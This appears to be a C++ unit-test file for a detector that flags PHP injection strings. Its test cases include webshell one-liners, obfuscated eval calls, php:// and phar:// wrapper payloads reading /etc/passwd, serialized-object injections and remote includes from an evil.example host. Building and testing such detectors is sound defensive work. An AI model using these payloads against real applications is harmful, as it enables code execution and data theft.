#include "screen/php_analyser.h"

#include <gtest/gtest.h>

#include <string>

#include "screen/analyser_cases.h"

namespace kova {
namespace {

using Case = AnalyserCase;

void expectCases(const std::vector<Case>& cases) { expectAnalyserCases(analysePHP, "PHP", cases); }

TEST(PhpAnalyserTest, SerialisedObjects) {
  expectCases({
      {"O:8:\"stdClass\":1:{s:1:\"a\";i:1;}", "serialized object"},
      {"O:+8:\"stdClass\":0:{}", "serialized object"},
      {"a:2:{i:0;s:1:\"x\";i:1;O:4:\"Evil\":1:{s:3:\"cmd\";s:2:\"id\";}}", "serialized object"},
      {"C:11:\"ArrayObject\":21:{x:i:0;a:0:{};m:a:0:{}}", "serialized object"},
      {"O:25:\"Monolog\\Handler\\SyslogUdp\":1:{}", "serialized object"},
      {"x=1;O:4:\"User\":2:{s:4:\"role\";s:5:\"admin\";}", "serialized object"},
      // The declared length is what unserialize checks.
      {"O:9:\"stdClass\":1:{}", nullptr},
      {"O:8:\"stdClass\"", nullptr},
      {"a:2:{i:0;s:1:\"x\";i:1;s:1:\"y\";}", nullptr},  // an array of strings: data
      {"INFO:8:\"stdClass\":1:{", nullptr},
      {"Score O:5 C:3", nullptr},
  });
}

TEST(PhpAnalyserTest, StreamWrappers) {
  expectCases({
      {"php://filter/convert.base64-encode/resource=index.php", "stream wrapper"},
      {"php://input", "stream wrapper"},
      {"PHP://filter/read=string.rot13/resource=/etc/passwd", "stream wrapper"},
      {"phar://uploads/avatar.jpg/shell.php", "stream wrapper"},
      {"expect://id", "stream wrapper"},
      {"zip://shell.jpg#payload.php", "stream wrapper"},
      {"data://text/plain;base64,PD9waHAgc3lzdGVtKCdpZCcpOyA/Pg==", "stream wrapper"},
      {"glob:///var/www/*", "stream wrapper"},
      {"compress.zlib://file.gz", "stream wrapper"},
      {"https://example.com/index.php?x=1", nullptr},
      {"file.php", nullptr},
      {"data:image/png;base64,iVBORw0KGgo=", nullptr},
      {"metadata://", nullptr},
  });
}

TEST(PhpAnalyserTest, CodeAndCalls) {
  expectCases({
      {"<?php system($_GET['c']); ?>", "code"},
      {"<?= `id` ?>", "code"},
      {"<?PHP\necho 1;", "code"},
      {"system('cat /etc/passwd');", "dangerous call"},
      {";system('id')", "dangerous call"},
      {"passthru($_REQUEST[x])", "dangerous call"},
      {"shell_exec(\"ls -la\")", "dangerous call"},
      {"eval(base64_decode('ZWNobyAxOw=='))", "dangerous call"},
      {"eval($_POST['code']);", "dangerous call"},
      {"assert(  $_GET[a]  )", "dangerous call"},
      {"eval(gzinflate(base64_decode($x)))", "dangerous call"},
      {"preg_replace('/.*/e', $_GET['c'], '')", "dangerous call"},
      {"preg_replace(\"#x#ie\", \"system('id')\", 'x')", "dangerous call"},
      {"call_user_func('system', 'id')", "dangerous call"},
      {"phpinfo()", "dangerous call"},
      {"${@phpinfo()}", "dangerous call"},
      {"include($_GET['page'])", "dangerous call"},
      {"file_put_contents($f, base64_decode($d))", "dangerous call"},
      {"$_GET['a']($_GET['b'])", "variable function"},
      {"$_POST[f]($_POST[c]);", "variable function"},
      {"$f($_GET['x'])", "variable function"},
      {"data:text/plain;base64,PD9waHAgc3lzdGVtKCdpZCcpOz8+", "code"},
      {"PD89YGlkYD8+", "code"},
      {"include 'http://evil.example/shell.txt';", "dangerous call"},
      {"require_once(\"ftp://evil.example/x\")", "dangerous call"},
      {"-d allow_url_include=1 -d auto_prepend_file=php://input", "directive"},
      {"-d+auto_prepend_file%3d/etc/passwd", nullptr},  // still encoded: the caller decodes
      {"-d auto_prepend_file = /etc/passwd", "directive"},
  });
}

// PHP's own interpolation forms run a call; the ${...} that JavaScript
// templates, shells and EL write is another language's.
TEST(PhpAnalyserTest, CallsInStringInterpolation) {
  expectCases({
      {"{${sleep(10)}}", "interpolated call"},
      {"{${ sleep(hexdec(dechex(20))) }}", "interpolated call"},
      {"${@print(\"RCEVulnerable\")}", "interpolated call"},
      {"${@ strrev('di')}", "interpolated call"},
      {"x {${phpversion()}} y", "interpolated call"},
      {"`${fmt(x)}`", nullptr},
      {"${name}", nullptr},
      {"{${name}}", nullptr},
      {"echo ${HOME}", nullptr},
      {"${user.email}", nullptr},
      {"@{${x}}", nullptr},
      {"mail me @ ${addr}", nullptr},
  });
}

TEST(PhpAnalyserTest, CodeInOtherLanguagesAndProse) {
  expectCases({
      {"", nullptr},
      {"<?xml version=\"1.0\" encoding=\"UTF-8\"?>", nullptr},
      {"the system (as a whole) works", nullptr},
      {"eval('1+1') is bad practice in JavaScript", nullptr},
      {"JSON.parse(str) instead of eval(str)", nullptr},
      {"preg_replace('/a/i', 'b', $s)", nullptr},
      {"$pdo->exec($sql)", nullptr},
      {"os.system(cmd)", nullptr},
      {"$('#menu').toggle()", nullptr},
      {"$.ajax({url: '/api'})", nullptr},
      {"jQuery(document).ready(fn)", nullptr},
      {"mail(me)", nullptr},
      {"I love php:// not", nullptr},
      {"<? just asking ?>", nullptr},
      {"see system(s) and exec()", nullptr},
      {"system ('hh' is absent on alpha-OSF1-V5)", nullptr},
      {"choose 'system' or 'user', not 'exec'", nullptr},
      {"/* comment */ (see below)", nullptr},
      {"'hello'('x')", nullptr},
      {"renewSoapClient(x)", nullptr},
      {"code = compile(source, name, 'exec')", nullptr},
      {"_fields = ('system', 'node', 'release')", nullptr},
      {"log.warn('exec', message)", nullptr},
      {"new URL(path, 'data://')", nullptr},
      {"system ($_GET[c])", "dangerous call"},
      {"system/**/('id')", "dangerous call"},
      {"system /* x */ /**/ (\"id\")", "dangerous call"},
      {"'system'('id')", "dangerous call"},
      {"(\"passthru\")(\"id\")", "dangerous call"},
      {"array_map('system', ['id'])", "dangerous call"},
      {"\"\\x73\\x79\\x73\\x74\\x65\\x6d\"('id')", "dangerous call"},
      {"\"\\163ystem\"('id')", "dangerous call"},
      {"\"sys\\u{74}em\"(\"id\")", "dangerous call"},
      {"'\\x73ystem'('id')", nullptr},  // single quotes decode no escape
      {"register_shutdown_function( \"passthru\" , 'id')", "dangerous call"},
      {"usort($a, 'assert')", "dangerous call"},
      {"new SplFileObject('/etc/passwd')", "dangerous class"},
      {"$x = new  SoapClient(null, ['location' => 'http://x/'])", "dangerous class"},
      {"aPD9waHA", nullptr},
      {"x_allow_url_include=1", nullptr},
      {"what does allow_url_include do?", nullptr},
      {"include 'header.php';", nullptr},
      {"please include http://example.com in the list", nullptr},
  });
}

}  // namespace
}  // namespace kova
